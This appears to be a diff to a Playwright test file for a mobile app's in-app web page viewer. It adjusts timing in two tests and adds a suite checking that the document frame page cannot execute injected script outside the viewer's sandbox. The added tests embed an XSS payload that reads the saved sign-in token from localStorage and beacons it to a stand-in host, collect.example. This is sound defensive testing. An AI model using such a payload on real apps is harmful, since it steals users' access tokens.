@@ -1,4 +1,7 @@
+import { readFileSync } from 'node:fs';
+import { join } from 'node:path';
 import { test, expect, openRoute, pushInApp, snap, statementAccepted, topPage } from './fixtures';
+import { signInDemo } from './activity-helpers';
 
 const viewer = (page: import('@playwright/test').Page) => page.locator('.d-page[data-route="H5WebViewPage"]');
 const frame = (page: import('@playwright/test').Page) => page.frameLocator('.h5-page__frame');
@@ -65,7 +68,11 @@ test.describe('web page viewer', () => {
     const html = `<html><head><title>目录</title></head><body><a id="next" href="${server.baseURL}/html/about.html">关于我们</a></body></html>`;
     await pushInApp(page, 'H5WebViewPage', { title: '目录', url: '', html });
     await expect(topPage(page)).toHaveAttribute('data-route', 'H5WebViewPage');
-    await frame(page).locator('#next').click();
+    // The viewer replaces the frame that was clicked with the link's page; the click itself may then
+    // wait for good on the renderer of the frame that went, so the journey goes on once the page shows.
+    const click = frame(page).locator('#next').click();
+    click.catch(() => {});
+    await Promise.race([click, expect(frame(page).getByText('关于榆禾颐养')).toBeVisible()]);
     await expect(frame(page).getByText('关于榆禾颐养')).toBeVisible();
 
     await viewer(page).locator('.app-bar__back').click();
@@ -140,16 +147,82 @@ test.describe('web page viewer', () => {
     });
     await page.goto('/');
     await expect(topPage(page)).toHaveAttribute('data-route', 'login');
+    // The document clicks a link itself as soon as it has loaded, then renames itself: the new
+    // title comes through the same port after anything the click could have sent.
     const html = `<html><head><title>客服</title></head><body>
       <a id="auto" href="tel:110">自动拨号</a><a id="call" href="tel:4008001234">拨打客服</a>
-      <script>window.addEventListener('load', function () { setTimeout(function () { document.getElementById('auto').click(); }, 200); });</script>
+      <script>window.addEventListener('load', function () { document.getElementById('auto').click(); document.title = '客服热线'; });</script>
       </body></html>`;
     await pushInApp(page, 'H5WebViewPage', { title: '客服', url: '', html });
-    await expect(viewer(page).locator('.app-bar__title')).toHaveText('客服');
+    await expect(viewer(page).locator('.app-bar__title')).toHaveText('客服热线');
     const launched = () => page.evaluate(() => (window as unknown as { launched: string[] }).launched);
-    await page.waitForTimeout(800);
     expect(await launched()).toEqual([]);
     await frame(page).locator('#call').tap();
     await expect.poll(launched).toEqual(['tel:4008001234']);
   });
 });
+
+/**
+ * The document frame page at an address whose fragment carries a script, as a
+ * link could take a signed-in user there: the script would read the saved
+ * sign-in and send it away. Wherever the page runs but in the viewer's
+ * sandbox it writes nothing, served by the demo server (with a sandbox of its
+ * own) or as the phone packages carry it (no policy at all).
+ */
+test.describe('the document frame outside the viewer', () => {
+  const COLLECT = 'http://collect.example';
+  const attack = `<p id="written">写入了</p><script>
+    localStorage.setItem('ran', 'yes');
+    new Image().src = ${JSON.stringify(COLLECT)} + '/?u=' + encodeURIComponent(localStorage.getItem('CapacitorStorage._userDataKey'));
+  </script><img src="${COLLECT}/picture.png">`;
+  const address = `/h5-frame.html#${encodeURIComponent(attack)}`;
+  /** The page as the phone packages carry it: the built file, with no policy of a server. */
+  const asPackaged = (page: import('@playwright/test').Page) =>
+    page.route('**/h5-frame.html', (r) =>
+      r.fulfill({ contentType: 'text/html; charset=utf-8', body: readFileSync(join(process.env.E2E_DIST_DIR ?? 'dist', 'h5-frame.html'), 'utf8') }),
+    );
+
+  const CASES: { name: string; open(page: import('@playwright/test').Page): Promise<import('@playwright/test').Frame> }[] = [
+    {
+      name: 'opened by itself, from the demo server',
+      open: async (page) => (await page.goto(address), page.mainFrame()),
+    },
+    {
+      name: 'opened by itself, as the phone packages carry it',
+      open: async (page) => (await asPackaged(page), await page.goto(address), page.mainFrame()),
+    },
+    {
+      name: "in a frame of the app's origin without a sandbox, as the phone packages carry it",
+      open: async (page) => {
+        await asPackaged(page);
+        await page.evaluate((src) => {
+          const frame = document.createElement('iframe');
+          frame.id = 'plain';
+          frame.src = src;
+          document.body.append(frame);
+          return new Promise((resolve) => frame.addEventListener('load', resolve, { once: true }));
+        }, address.slice(1));
+        return (await page.locator('#plain').elementHandle())!.contentFrame().then((f) => f!);
+      },
+    },
+  ];
+  for (const c of CASES) {
+    test(c.name, async ({ page, request }) => {
+      await signInDemo(page, request);
+      const sent: string[] = [];
+      await page.route(`${COLLECT}/**`, (r) => (sent.push(r.request().url()), r.fulfill({ status: 204 })));
+      await page.goto('/');
+      await expect(page.locator('.d-page[data-route="homePage"]')).toBeVisible();
+      expect(await page.evaluate(() => localStorage.getItem('CapacitorStorage._userDataKey'))).toContain('access_token');
+
+      const frame = await c.open(page);
+      await frame.waitForLoadState('load');
+      expect(await frame.evaluate(() => document.body?.innerHTML ?? '')).toBe('');
+      await expect(frame.locator('#written')).toHaveCount(0);
+      await page.goto('/');
+      expect(await page.evaluate(() => localStorage.getItem('ran'))).toBeNull();
+      expect(sent).toEqual([]);
+    });
+  }
+});
+
